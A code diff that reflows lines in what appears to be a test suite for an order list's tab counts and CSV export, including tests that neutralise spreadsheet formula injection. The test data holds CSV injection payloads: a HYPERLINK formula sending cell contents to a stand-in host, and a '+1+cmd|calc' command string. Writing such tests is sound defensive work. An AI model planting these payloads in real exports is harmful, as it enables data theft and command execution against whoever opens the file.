@@ -14,7 +14,12 @@ describe('tabs and search', () => {
   const all = [platformRejected, feePaid, internal, settled, funderRejected]
 
   it('counts each tab over all orders', () => {
-    expect(tabItems(all).map((t) => [t.key, t.count])).toEqual([['all', 5], ['active', 2], ['closed', 1], ['fail', 2]])
+    expect(tabItems(all).map((t) => [t.key, t.count])).toEqual([
+      ['all', 5],
+      ['active', 2],
+      ['closed', 1],
+      ['fail', 2],
+    ])
   })
 
   it.each([
@@ -44,7 +49,15 @@ describe('export selection', () => {
 
 describe('CSV export', () => {
   it('quotes every field, doubles quotes inside and uses the desktop status words', () => {
-    const o = order({ flowId: 'ZT1', buyer: '华"东"贸易,有限', amount: 1_250_000, rate: 0.085, period: 12, status: 1, createdAt: '' })
+    const o = order({
+      flowId: 'ZT1',
+      buyer: '华"东"贸易,有限',
+      amount: 1_250_000,
+      rate: 0.085,
+      period: 12,
+      status: 1,
+      createdAt: '',
+    })
     const [head, line] = ordersCsv([o]).split('\n')
     expect(head).toBe('"融单号","买方","申请金额","年化","期限","状态","创建时间"')
     expect(line).toBe('"ZT1","华""东""贸易,有限","1250000","8.50%","12","平台通过","—"')
@@ -57,7 +70,11 @@ describe('CSV export', () => {
   })
 
   it.each([
-    { name: 'formula', buyer: '=HYPERLINK("http://x.example/?"&A1,"点我")', cell: `"'=HYPERLINK(""http://x.example/?""&A1,""点我"")"` },
+    {
+      name: 'formula',
+      buyer: '=HYPERLINK("http://x.example/?"&A1,"点我")',
+      cell: `"'=HYPERLINK(""http://x.example/?""&A1,""点我"")"`,
+    },
     { name: 'plus', buyer: '+1+cmd|calc', cell: `"'+1+cmd|calc"` },
     { name: 'minus', buyer: '-2+3', cell: `"'-2+3"` },
     { name: 'at sign', buyer: '@SUM(1)', cell: `"'@SUM(1)"` },
@@ -66,7 +83,10 @@ describe('CSV export', () => {
     { name: 'sign later in the text', buyer: '华东=贸易 -1', cell: '"华东=贸易 -1"' },
     { name: 'leading space', buyer: ' =1', cell: '" =1"' },
   ])('neutralises a buyer a spreadsheet would run: $name', ({ buyer, cell }) => {
-    const line = ordersCsv([order({ flowId: 'ZT1', buyer })]).split('\n').slice(1).join('\n')
+    const line = ordersCsv([order({ flowId: 'ZT1', buyer })])
+      .split('\n')
+      .slice(1)
+      .join('\n')
     expect(line.startsWith(`"ZT1",${cell},`)).toBe(true)
   })
 
